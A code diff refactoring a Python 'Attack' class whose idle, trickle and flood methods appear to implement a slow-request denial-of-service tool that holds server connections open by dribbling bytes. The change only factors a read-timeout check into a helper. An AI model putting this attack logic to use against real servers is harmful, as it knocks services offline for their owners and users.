@@ -96,13 +96,16 @@ class Attack:
             self.cut += 1
             await asyncio.sleep(0.2)
 
+    @staticmethod
+    async def closed_within_a_second(reader):
+        try:
+            return await asyncio.wait_for(reader.read(1024), 1) == b""
+        except asyncio.TimeoutError:
+            return False
+
     async def idle(self, reader, writer):
-        while self.running and not reader.at_eof():
-            try:
-                if await asyncio.wait_for(reader.read(1024), 1) == b"":
-                    break
-            except asyncio.TimeoutError:
-                pass
+        while self.running and not await self.closed_within_a_second(reader):
+            pass
         writer.close()
 
     async def trickle(self, reader, writer):
@@ -112,11 +115,8 @@ class Attack:
             writer.write(request[i:i + 1] if i < len(request) else b"a")
             await writer.drain()
             i += 1
-            try:
-                if await asyncio.wait_for(reader.read(1024), 1) == b"":
-                    break
-            except asyncio.TimeoutError:
-                pass
+            if await self.closed_within_a_second(reader):
+                break
         writer.close()
 
     async def flood(self, reader, writer):
